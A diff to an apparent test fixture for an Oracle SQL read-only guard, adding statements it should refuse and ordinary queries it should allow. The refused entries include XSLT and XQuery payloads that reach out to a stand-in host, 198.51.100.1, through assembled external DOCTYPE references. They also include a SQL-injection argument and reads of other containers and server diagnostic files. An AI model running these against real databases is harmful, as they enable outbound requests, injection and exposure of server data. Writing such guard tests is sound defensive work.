@@ -67,6 +67,29 @@ export const OUTSIDE_CALLS = [
   ["select dbms_workload_repository.create_snapshot() from dual", unlisted("DBMS_WORKLOAD_REPOSITORY.CREATE_SNAPSHOT")],
   ["select * from table(olap_table('aw1 duration session', 'x', 'dml', 'x'))", acts("OLAP_TABLE")],
   ["select * from table(pyqEval(null, 'xml', 's'))", acts("PYQEVAL")],
+  // stylesheets and XQuery built in the statement, or writing or parsing markup of their own
+  ["select xmltransform(xmltype('<r/>'), xmlelement(\"xsl:stylesheet\", xmlelement(\"xsl:import\", " +
+    "xmlattributes('http://198.51.100.1/s.xsl' as \"href\")))) from dual",
+    `${ONLY}XMLTRANSFORM of a stylesheet built in the statement (XMLELEMENT) can act outside the query`],
+  ["select xmlelement(\"r\").transform(xmlelement(\"xsl:stylesheet\", xmlelement(\"xsl:copy-of\", " +
+    "xmlattributes('docu' || 'ment(''http://198.51.100.1/'')' as \"select\")))) from dual",
+    `${ONLY}TRANSFORM of a stylesheet built in the statement (XMLELEMENT) can act outside the query`],
+  ["select xmltransform(xmltype('<r/>'), xmltype('<xsl:stylesheet version=\"1.0\" " +
+    "xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\"><xsl:template match=\"/\">" +
+    "<xsl:text disable-output-escaping=\"yes\"><![CDATA[<!DOC]]></xsl:text><xsl:text>TYPE r SYSTEM " +
+    "\"http://198.51.100.1/\"></xsl:text><r/></xsl:template></xsl:stylesheet>')) from dual",
+    `${ONLY}XMLTRANSFORM of a text that writes markup or documents of its own (disable-output-escaping) can act ` +
+    "outside the query"],
+  ["select xmlquery('parse-xml(concat(\"<!DOC\", \"TYPE r SYSTEM ''http://198.51.100.1/''><r/>\"))' " +
+    "returning content) from dual",
+    built("XMLQUERY", "parse-xml() over text the program assembles")],
+  // the edges of the allow-list: the cursor display's arguments, ORDS's public names, the database's
+  // schemas, other databases, the server's diagnostic files
+  ["select * from table(dbms_xplan.display_cursor('x'' or 1 = 1 --'))", pastes("DBMS_XPLAN.DISPLAY_CURSOR")],
+  ["select ords.define_service('m', 'u/') from dual", unlisted("ORDS.DEFINE_SERVICE")],
+  ["select oracle_ocm.mgmt_config_utl.run() from dual", unlisted("MGMT_CONFIG_UTL.RUN")],
+  ["select * from containers(dba_users)", `${ONLY}CONTAINERS(…) reads the tables of other databases (containers or shards)`],
+  ["select message_text from v$diag_alert_ext", `${ONLY}V$DIAG_ALERT_EXT reads the database server's files`],
   // a date format's quoted text and a month's name put a document type together
   ["select xmltype(to_char(date '2020-10-01', '\"<!D\"MON\"YPE r SYSTEM \"\"http://198.51.100.1/\"\"><r/>\"')) from dual",
     built("XMLTYPE", "TO_CHAR")],
@@ -85,4 +108,8 @@ export const EVERYDAY_READS = [
   "select dbms_lob.getlength(to_clob('abc')) as n, dbms_random.value as r from dual",
   "select x.a || '-' from t, xmltable('/r' passing xmltype(t.doc) columns a varchar2(9) path 'a') x " +
     "where t.src = 'IMPORT'",
+  // a stored stylesheet, the cursor display's plain arguments, the lists beside the refused views
+  "select xmltransform(t.doc, t.xsl) from t",
+  "select * from table(dbms_xplan.display_cursor('an05xyz', 0, 'ALLSTATS LAST'))",
+  "select directory_name from dba_directories, v$diag_info",
 ];
